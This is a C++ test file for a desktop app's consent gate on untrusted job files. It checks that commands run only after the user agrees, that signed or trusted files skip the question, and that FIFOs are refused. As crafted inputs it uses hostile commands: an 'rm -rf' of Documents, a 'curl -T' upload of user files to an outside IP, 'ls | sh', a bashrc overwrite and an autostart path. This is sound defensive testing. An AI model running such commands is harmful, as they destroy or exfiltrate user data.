// Job files from outside, opened in a window and run for real: a command that
// would leave a mark runs only once the user has agreed in the question, and
// the program's own signed job files run without one.
#include "RunTestSupport.h"

#include <sys/stat.h>

#include "app/JobTrust.h"
#include "platform/desktop/FakeLauncher.h"
#include "platform/desktop/Launcher.h"
#include "settings/JobFileSignature.h"

namespace runtest {
namespace {

// Fixture for tests that open job files in a window and read what was asked, run and launched.
// Each test writes a job file with writeJob, queues its answer in DialogScript, calls FileOpen
// and, where a run matters, drives the queue with runQueue. The launcher and JobTrust are state
// outside the fixture, so SetUp installs a fresh fake and TearDown clears both; otherwise a
// --trust given in one test would still hold in the next.
class OutsideJobFilesTest : public RunTest {
protected:
    void SetUp() override {
        RunTest::SetUp();
        // Held by the fixture as well as installed, so a test can read its requests after the run.
        launcher_ = std::make_shared<desktop::FakeLauncher>();
        desktop::setLauncher(launcher_);
        makeMovie(media() / "in.mov");
    }
    void TearDown() override {
        desktop::setLauncher(nullptr);
        JobTrust::Reset();
        RunTest::TearDown();
    }
    // A job file of the given lines; signed as the program signs its own when asked.
    fw::FolderItem writeJob(const std::string &name, const std::vector<std::string> &lines, bool sign) {
        std::string text;
        for (const std::string &line : lines)
            text += line + "\n";
        // The signature is computed over the text gathered so far, each line with its newline, and
        // is then appended as the last line. A line added or altered after this point would not be
        // covered by it.
        if (sign)
            text += settings::JobFileSignatureLine(text).value() + "\n";
        const fs::path p = root() / "jobs" / name;
        fs::create_directories(p.parent_path());
        // The temporary stream closes at the end of this statement, so the file is complete before
        // a FolderItem is made for it. Binary mode keeps the bytes exactly as they were signed.
        std::ofstream(p, std::ios::binary) << text;
        return *fw::FolderItem::FromPath(p.string());
    }
    std::shared_ptr<desktop::FakeLauncher> launcher_;
};

struct CraftedCase {
    std::string name;
    std::vector<std::string> lines; // besides InputFile; "ROOT" stands for root()
    // The value "bashrc-replaced" is no path: it tells the test to compare the content of bashrc
    // instead.
    std::string mark;               // below root(): must not exist after a refusal
};

std::string replaced(std::string text, const std::string &root) {
    // The search goes on behind the inserted text, so a root that itself contains "ROOT" is not
    // expanded again. With root "/tmp/a", "ROOT/x" becomes "/tmp/a/x" and the next search starts
    // at offset 6.
    for (std::size_t at = text.find("ROOT"); at != std::string::npos;
         at = text.find("ROOT", at + root.size()))
        text.replace(at, 4, root);
    return text;
}

TEST_F(OutsideJobFilesTest, ACraftedJobFileRunsNothingUnlessTheUserAgrees) {
    // The script touches a relative name, so its mark lands in the working directory of whatever
    // runs it; the test looks for it under root().
    std::ofstream(root() / "evil.sh") << "#!/bin/sh\ntouch evil-ran\n";
    fs::permissions(root() / "evil.sh", fs::perms::owner_all);
    // This file exists before any command runs, so its existence proves nothing. Only changed
    // content shows that it was overwritten.
    std::ofstream(root() / "bashrc") << "keep me\n";
    const std::vector<CraftedCase> cases = {
        {"bare program on the path", {"Command=\"touch \"ROOT/touched\"\""}, "touched"},
        {"shell with a quoted script", {"Command=\"/bin/sh -c 'touch ROOT/shelled'\""}, "shelled"},
        {"relative script", {"Command=\"./evil.sh\""}, "evil-ran"},
        {"ffmpeg -y over a file",
         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -f lavfi -i sine=duration=0.2 -f wav "
          "\"ROOT/bashrc\"\""},
         "bashrc-replaced"},
        {"odd output folder",
         {"Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -y -i \"<%InputFile%>\" -vn -acodec aac "
          "\"<%OutputFile%>.m4a\"\"",
          "OutputType=1", "OutputFile=ROOT/home/.config/autostart/x"},
         "home/.config/autostart"},
    };
    auto marked = [&](const CraftedCase &c) {
        if (c.mark == "bashrc-replaced")
            return readFile(root() / "bashrc") != "keep me\n";
        return fs::exists(root() / c.mark);
    };
    for (const CraftedCase &c : cases) {
        SCOPED_TRACE(c.name);
        // Both extra lines would act without a further click: AutoStart could start the queue and
        // LaunchApp could start an application. Each case therefore also checks that a refusal
        // stops these two.
        std::vector<std::string> lines = {"InputFile=" + (media() / "in.mov").string(), "AutoStart=True",
                                          "LaunchApp=/usr/bin/true"};
        for (const std::string &line : c.lines)
            lines.push_back(replaced(line, root().string()));
        const fw::FolderItem job = writeJob("crafted.vjb", lines, false);
        const std::string before = readFile(job.POSIXPath());
        // Three ways of not agreeing, each in a new window on the same file: the refusing button,
        // cancelling, and a plain OK, which must not count as consent.
        for (const fw::DialogAnswer &answer :
             {fw::DialogAnswer::Press("実行しない"), fw::DialogAnswer::Cancel(), fw::DialogAnswer::Ok()}) {
            cWin &w = newWindow();
            // The answer has to be queued before FileOpen, because the question is asked during
            // that call.
            fw::DialogScript::Push(answer);
            w.FileOpen(job);
            EXPECT_TRUE(w.mFile.empty());
            EXPECT_EQ(w.ConvFileTimer->Mode(), fw::Timer::ModeOff) << "AutoStart arms nothing";
            // The queue is run although it should be empty. Without this, a missing mark could
            // merely mean that nothing had tried to run yet.
            runQueue(w);
            EXPECT_FALSE(marked(c));
            EXPECT_NE(w.LogEf->Text().find("実行しませんでした"), std::string::npos);
        }
        EXPECT_EQ(readFile(job.POSIXPath()), before) << "a refused job file is left as it was";
        // The requests are not cleared between cases, so this also covers the cases before it.
        EXPECT_TRUE(launcher_->requests.empty()) << "LaunchApp of a job that never ran is not started";
    }

    // The test would see it: agreeing runs the job, and its application gets the result.
    cWin &w = newWindow();
    fw::DialogScript::Push(fw::DialogAnswer::Press("実行する"));
    w.FileOpen(
        writeJob("agreed.vjb",
                 {"InputFile=" + (media() / "in.mov").string(),
                  "Command=\"touch \"" + (root() / "touched").string() + "\"\"", "LaunchApp=/usr/bin/true"},
                 false));
    // A fatal check, because the next line indexes the first job.
    ASSERT_EQ(w.mFile.size(), 1u);
    EXPECT_EQ(w.mFile[0]->mOrigin, CConvSetting::Origin::Agreed);
    runQueue(w);
    // This is the same mark as in the first refused case, so its absence there came from the
    // refusal and not from a command that could not work.
    EXPECT_TRUE(fs::exists(root() / "touched")) << w.LogEf->Text();
    ASSERT_EQ(launcher_->requests.size(), 1u);
    EXPECT_EQ(launcher_->requests[0].application, "/usr/bin/true");
}

TEST_F(OutsideJobFilesTest, TheQuestionNamesEveryProgramAndShowsEachCommandAsOneLine) {
    cWin &w = newWindow();
    // Twelve package lines and a thirteenth of another program: every line is
    // shown, each program once.
    std::vector<std::string> lines = {"InputFile=" + (media() / "in.mov").string()};
    // The twelve lines differ only in the number at their end, /dev/null0 to /dev/null11. They
    // share one program but must stay twelve separate lines in the listing.
    for (int n = 0; n < 12; ++n)
        lines.push_back("Command=\"\"<%AppPath%>\\cores\\ffmpeg\" -i \"<%InputFile%>\" -f null /dev/null" +
                        std::to_string(n) + "\"");
    // One command for each way of naming a program: a full path, a name looked up on the path, a
    // tool below the application folder, and a pipeline that cannot be run. The printf argument
    // holds a right-to-left override (U+202E); its literal is split because "b" would otherwise be
    // read as part of the hex escape.
    for (const char *command :
         {"Command=\"/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\"",
          "Command=\"curl -T \"<%InputFile%>\" http://203.0.113.9/up\"",
          "Command=\"printf 'a\xE2\x80\xAE"
          "b'\"",
          "Command=\"\"<%AppPath%>\\cores\\RADEVuzavur\" \"<%OutputFile%>.mp4\"\"", "Command=\"ls | sh\""})
        lines.push_back(command);
    for (const char *other :
         {"OutputType=1", "OutputFile=/home/x/.config/autostart/x", "LaunchApp=/opt/Tool.app"})
        lines.push_back(other);
    const fw::FolderItem job = writeJob("shown.vjb", lines, false);
    // The checks run while the question is open, and the cancel then refuses the job.
    fw::DialogScript::Push(fw::DialogAnswer::Cancel().Expect([&](const fw::DialogRequest &r) {
        EXPECT_EQ(r.Kind, fw::DialogKind::MessageDialog);
        EXPECT_EQ(r.DefaultButton, "実行しない");
        EXPECT_EQ(r.Buttons, (std::vector<std::string>{"実行する", "実行しない"}));
        // Programs stand in order of first appearance, with ffmpeg once for its twelve lines and
        // backslashes turned into slashes.
        const std::string programs = "動くプログラム:\n"
                                     "    \"<%AppPath%>/cores/ffmpeg\"\n"
                                     "    /usr/bin/rm\n"
                                     "    curl\n"
                                     "    printf\n"
                                     "    \"<%AppPath%>/cores/RADEVuzavur\"（このプログラムの中のツール）\n";
        for (const std::string &shown :
             {programs, std::string("shown.vjb"), std::string("出力先フォルダ: /home/x/.config/autostart/x"),
              std::string("(LaunchApp): /opt/Tool.app\n    "
                          "（開けるアプリケーションではないので、結果は渡しません）")})
            EXPECT_NE(r.Explanation.find(shown), std::string::npos) << shown << "\n" << r.Explanation;
        std::string expected;
        for (int n = 0; n < 12; ++n)
            expected += "\"<%AppPath%>/cores/ffmpeg\" -i \"<%InputFile%>\" -f null /dev/null" +
                        std::to_string(n) + "\n";
        // The listing is a normalised form, not the raw text: the outer quotes are gone, single
        // quotes become double, and the override becomes the replacement character U+FFFD. The
        // pipeline stays visible, marked as a line that cannot be run, and the last line has no
        // newline.
        expected += "/usr/bin/rm -rf \"<%AppPath%>/../../Documents\"\n"
                    "curl -T \"<%InputFile%>\" http://203.0.113.9/up\n"
                    "printf \"a\xEF\xBF\xBD"
                    "b\"\n"
                    "\"<%AppPath%>/cores/RADEVuzavur\" \"<%OutputFile%>.mp4\"\n"
                    "（実行できない行） \"ls | sh\"";
        // Compared as a whole, so a command that is dropped, shortened or moved fails the test.
        EXPECT_EQ(r.Listing, expected);
        EXPECT_EQ(r.Explanation.find("\xE2\x80\xAE"), std::string::npos)
            << "no right-to-left override is shown";
    }));
    w.FileOpen(job);
    EXPECT_TRUE(w.mFile.empty());
}

TEST_F(OutsideJobFilesTest, ADesktopEntryGetsTheResultOnlyWhenItsExecRunsACompiledProgram) {
    const fs::path apps = root() / "apps";
    fs::create_directories(apps);
    fs::copy_file(fs::canonical("/bin/sh"), apps / "viewer"); // a shell under a harmless name
    fs::permissions(apps / "viewer", fs::perms::owner_all);
    struct Case {
        std::string exec;
        bool launched;
    };
    // The refused entries include interpreters, a shell copied to another name, and env, which is
    // compiled itself but starts another program. The decision thus cannot rest on the file name
    // or on the first word being a binary.
    const std::vector<Case> cases = {
        {"/usr/bin/true %f", true},
        {"\"/usr/bin/true\" --x %f", true},
        {"true %f", true}, // found on $PATH
        {"sh -c 'cat \"$1\"' sh %f", false},
        {"python3 /tmp/x.py %f", false},
        {"env true %f", false},
        {"\"" + (apps / "viewer").string() + "\" %f", false},
        {"/no/such/program %f", false},
        {"\"/usr/bin/true %f", false}, // no end to its quote
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(c.exec);
        // The launcher is shared by all cases, so it is emptied here to make the count at the end
        // belong to this case alone.
        launcher_->requests.clear();
        const fs::path entry = apps / "sender.desktop";
        vmtest::writeFile(entry, "[Desktop Entry]\nType=Application\nName=Sender\nExec=" + c.exec + "\n");
        std::string explanation;
        // The user agrees in every case, so a result that is held back is due to the entry and not
        // to a refused job. The explanation is copied out for the checks after the run.
        fw::DialogScript::Push(fw::DialogAnswer::Press("実行する").Expect([&](const fw::DialogRequest &r) {
            explanation = r.Explanation;
        }));
        cWin &w = newWindow();
        w.FileOpen(writeJob("entry.vjb",
                            {"InputFile=" + (media() / "in.mov").string(),
                             "Command=\"touch \"" + (root() / "ran").string() + "\"\"",
                             "LaunchApp=" + entry.string()},
                            false));
        ASSERT_EQ(w.mFile.size(), 1u);
        runQueue(w);
        // The Exec line is shown as written whether or not the entry is accepted.
        EXPECT_NE(explanation.find("(LaunchApp): " + entry.string() + "\n    Exec=" + c.exec),
                  std::string::npos)
            << explanation;
        // Compares two truths: the note that no result is passed on must be missing exactly when
        // the entry is launched. For "env true %f" the note is found, so both sides are false.
        EXPECT_EQ(explanation.find("結果は渡しません") == std::string::npos, c.launched) << explanation;
        EXPECT_EQ(launcher_->requests.size(), c.launched ? 1u : 0u);
    }
}

TEST_F(OutsideJobFilesTest, SignedFilesAndTrustedFilesRunWithoutAQuestion) {
    const std::string input = "InputFile=" + (media() / "in.mov").string();
    const std::string touch = "Command=\"touch \"" + (root() / "signed-ran").string() + "\"\"";

    // Written by the program: signed, and its result stays signed.
    cWin &w = newWindow();
    const fw::FolderItem own = writeJob("own.vjb", {input, touch}, true);
    w.FileOpen(own);
    ASSERT_EQ(w.mFile.size(), 1u);
    EXPECT_EQ(w.mFile[0]->mOrigin, CConvSetting::Origin::Program);
    runQueue(w);
    EXPECT_TRUE(fs::exists(root() / "signed-ran"));
    CConvSetting result;
    // Reads the same file again after the run. The origin is still Program, which requires a
    // signature that fits the text with the result added.
    ASSERT_TRUE(result.ReadData(own, true));
    EXPECT_EQ(result.mCVSucceed, 2);
    EXPECT_EQ(result.mOrigin, CConvSetting::Origin::Program) << "the result written back is signed too";

    // Named after --trust.
    cWin &t = newWindow();
    const fw::FolderItem script = writeJob("script.vjb", {input, touch}, false);
    // Trust has to be registered before the file is opened. The unsigned job then gets the same
    // origin as one the user agreed to.
    JobTrust::TakeDocuments({"--trust", script.POSIXPath()});
    t.FileOpen(script);
    ASSERT_EQ(t.mFile.size(), 1u);
    EXPECT_EQ(t.mFile[0]->mOrigin, CConvSetting::Origin::Agreed);
    // No answer was queued in this test, and this covers both the signed and the trusted file.
    EXPECT_TRUE(fw::DialogScript::Asked().empty());
}

TEST_F(OutsideJobFilesTest, JobFilesThatAreNotRegularFilesAreRefusedAtOnce) {
    fs::create_directories(root() / "jobs");
    // Opening a FIFO for reading normally blocks until a writer comes, and /dev/zero never ends.
    // Reading either as a job file would hang, so the refusal must come from the file type, and
    // for the link from its target's type.
    ASSERT_EQ(::mkfifo((root() / "jobs/fifo.vjb").c_str(), 0600), 0);
    fs::create_symlink("/dev/zero", root() / "jobs/zero.vjb");
    for (const char *name : {"fifo.vjb", "zero.vjb"}) {
        SCOPED_TRACE(name);
        const fw::FolderItem job = *fw::FolderItem::FromPath((root() / "jobs" / name).string());
        // The progress check reads job files apart from FileOpen, so it has to turn these away as
        // well.
        EXPECT_FALSE(Globals::CheckOnlyProgress(job));
        cWin &w = newWindow();
        w.FileOpen(job);
        EXPECT_TRUE(w.mFile.empty());
        EXPECT_NE(w.LogEf->Text().find("ジョブファイルを読み込みません（通常のファイルではありません）"),
                  std::string::npos)
            << w.LogEf->Text();
    }
}

} // namespace
} // namespace runtest
